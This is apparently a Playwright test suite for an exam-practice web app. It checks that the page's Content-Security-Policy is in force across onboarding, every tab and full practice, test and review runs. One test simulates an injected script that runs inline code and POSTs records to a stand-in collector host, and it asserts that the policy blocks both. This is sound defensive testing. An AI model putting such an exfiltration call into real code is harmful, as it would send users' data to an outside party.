import { expect, test, type Page } from "@playwright/test";

import { AUTHORED_QUESTIONS } from "../src/content/bank/authored-questions";

import {
  REGISTERED_LEARNER,
  runLength,
  seedRegisteredLearner,
  waitForStillScreen,
} from "./support/helpers";
import { startWith } from "./support/review-study-image";
import { EXPORT_SERVICE_BASE_URL } from "./support/user-service";

// The export's page states a Content-Security-Policy (scripts/web-csp.ts): the app must work
// under it on every screen, and the browser must report no violation anywhere.

type Reports = { violations: string[]; console: string[] };

/** Collects what the policy blocked: the page's own reports and the browser's console lines. */
async function watchPolicy(page: Page): Promise<Reports> {
  const reports: Reports = { violations: [], console: [] };
  await page.exposeFunction("reportViolation", (text: string) => reports.violations.push(text));
  await page.addInitScript(() => {
    document.addEventListener("securitypolicyviolation", (event) => {
      (window as unknown as { reportViolation(text: string): void }).reportViolation(
        `${event.effectiveDirective} ${event.blockedURI}`,
      );
    });
  });
  page.on("console", (message) => {
    if (/content security policy|refused to/i.test(message.text())) {
      reports.console.push(message.text());
    }
  });
  return reports;
}

async function expectNoViolation(page: Page, reports: Reports, where: string) {
  await waitForStillScreen(page);
  await expect(page.getByText("Something went wrong")).toHaveCount(0);
  expect(reports, `what the policy blocked on ${where}`).toEqual({ violations: [], console: [] });
}

/** The built-in study pages live elsewhere; the browser test serves a small stand-in for each. */
async function standInStudyPages(page: Page) {
  await page.route(/^https:\/\/(content|docs-viewer)\.example\.(org|com)\//, (route) =>
    route.fulfill({
      contentType: "text/html",
      body: '<!doctype html><html lang="en"><title>Study page</title><main><h1>Study page</h1></main></html>',
    }),
  );
}

/**
 * Answers the registration as the user service would. The policy is checked before a request
 * leaves the page, so a call it blocked would never arrive here.
 */
async function standInService(page: Page, origin: string) {
  const cors = {
    "access-control-allow-origin": origin,
    "access-control-allow-methods": "GET, POST, PATCH",
    "access-control-allow-headers": "content-type",
  };
  await page.route(`${EXPORT_SERVICE_BASE_URL}**`, (route) => {
    const request = route.request();
    if (request.method() === "OPTIONS") return route.fulfill({ status: 204, headers: cors });
    // the record as the service keeps it: what was sent, with its times
    const sent = (request.postDataJSON() ?? {}) as Record<string, unknown>;
    const record = {
      userId: sent.userId,
      testDate: sent.testDate ?? null,
      timezoneName: sent.timezoneName ?? "UTC",
      pushToken: sent.pushToken ?? null,
      appId: sent.appId ?? null,
      createdAt: Date.now(),
      updatedAt: Date.now(),
    };
    return route.fulfill({ status: 201, headers: cors, json: record });
  });
}

test.describe("under the page's Content-Security-Policy", () => {
  test("the page states the policy, and it is in force", async ({ page, request }) => {
    const html = await (await request.get("/")).text();
    const policy = /http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1];
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain(`connect-src 'self' ${new URL(EXPORT_SERVICE_BASE_URL).origin}`);

    const reports = await watchPolicy(page);
    await seedRegisteredLearner(page);
    await page.goto("/");
    await expect(page.getByRole("button", { name: "Start practicing" })).toBeVisible();
    // what a script slipped into the page would try: run inline, or send the records elsewhere
    const blocked = await page.evaluate(async () => {
      const script = document.createElement("script");
      script.textContent = "window.ranInline = true";
      document.body.append(script);
      const sent = await fetch("https://collector.example.net/", { method: "POST" }).then(
        () => true,
        () => false,
      );
      return { ranInline: "ranInline" in window, sent };
    });
    expect(blocked).toEqual({ ranInline: false, sent: false });
    await expect
      .poll(() => reports.violations)
      .toEqual(
        expect.arrayContaining([
          "script-src-elem inline",
          expect.stringMatching(/^connect-src https:\/\/collector/),
        ]),
      );
  });

  test("onboarding: welcome, exam date and registration", async ({ page, baseURL }) => {
    const reports = await watchPolicy(page);
    await standInService(page, new URL(baseURL!).origin);
    await page.goto("/");
    await expect(page.getByRole("button", { name: "Let's go" })).toBeVisible();
    await expectNoViolation(page, reports, "the welcome");
    await page.getByRole("button", { name: "Let's go" }).click();
    await expect(page.getByRole("heading", { name: "When is your test?" })).toBeVisible();
    await expectNoViolation(page, reports, "the exam date");
    const registration = page.waitForRequest((r) => r.method() === "POST");
    await page.getByRole("button", { name: "I'm not sure yet" }).click();
    await registration;
    await expect(page.getByRole("button", { name: "Start practicing" })).toBeVisible();
    await expectNoViolation(page, reports, "the Practice home after registration");
  });

  const SCREENS = [
    "/",
    "/test",
    "/study",
    "/review",
    "/progress",
    "/saved",
    "/custom-run",
    "/settings",
    "/settings/test-date",
    "/settings/privacy-policy",
  ];
  test("every tab and page of a registered learner", async ({ page }) => {
    const reports = await watchPolicy(page);
    await seedRegisteredLearner(page);
    for (const path of SCREENS) {
      await page.goto(path);
      await expect(page.getByText(/./).filter({ visible: true }).first()).toBeVisible();
      await expectNoViolation(page, reports, path);
    }
    await expect(page.getByTestId("html-document-view")).toBeVisible();
  });

  test("a study page in the viewer's frame", async ({ page }) => {
    const reports = await watchPolicy(page);
    await seedRegisteredLearner(page);
    await standInStudyPages(page);
    await page.goto("/study");
    await page.getByRole("link").filter({ hasText: "Study Guide" }).first().click();
    await expect(
      page.frameLocator("iframe").getByRole("heading", { name: "Study page" }),
    ).toBeVisible();
    await expectNoViolation(page, reports, "the study-link viewer");
  });

  test("a practice run, a test run and a review run, each to its end", async ({ page }) => {
    test.setTimeout(120_000);
    const reports = await watchPolicy(page);
    await startWith(page, "/", (stored) => {
      const ids = AUTHORED_QUESTIONS.map((q) => q.id);
      return {
        ...stored,
        user: { ...stored.user, ...REGISTERED_LEARNER },
        questions: {
          ...stored.questions,
          questionsAnswered: ids.slice(0, 4),
          missedQuestions: ids.slice(0, 2),
        },
      };
    });
    const next = page.getByRole("button", { name: "Next" });

    await page.getByRole("button", { name: "Start practicing" }).click();
    for (let idx = 0; idx < 10; idx++) {
      await expect(page.getByText(`${idx + 1} of 10`, { exact: true })).toBeVisible();
      await page.getByRole("radio").first().click();
      if (idx === 0) await expectNoViolation(page, reports, "a practice question");
      await next.click();
    }
    await expect(page).toHaveURL(/\/practice\/summary$/);
    await expectNoViolation(page, reports, "the practice summary");

    await page.goto("/test");
    await page.getByRole("button", { name: "Start test" }).click();
    const total = await runLength(page);
    for (let idx = 0; idx < total; idx++) {
      await expect(page.getByText(`${idx + 1} of ${total}`, { exact: true })).toBeVisible();
      await page.getByRole("radio").first().click();
      await next.click();
    }
    await expect(page).toHaveURL(/\/test\/summary$/);
    await expectNoViolation(page, reports, "the test summary");

    await page.goto("/review");
    await page.getByRole("button", { name: "Review", exact: true }).click();
    await expect(page.getByText(/^1 of \d+$/)).toBeVisible();
    await page.getByRole("radio").first().click();
    await expect(page.getByText(/^(Correct|Incorrect)$/)).toBeVisible();
    await expectNoViolation(page, reports, "a review question");
  });
});
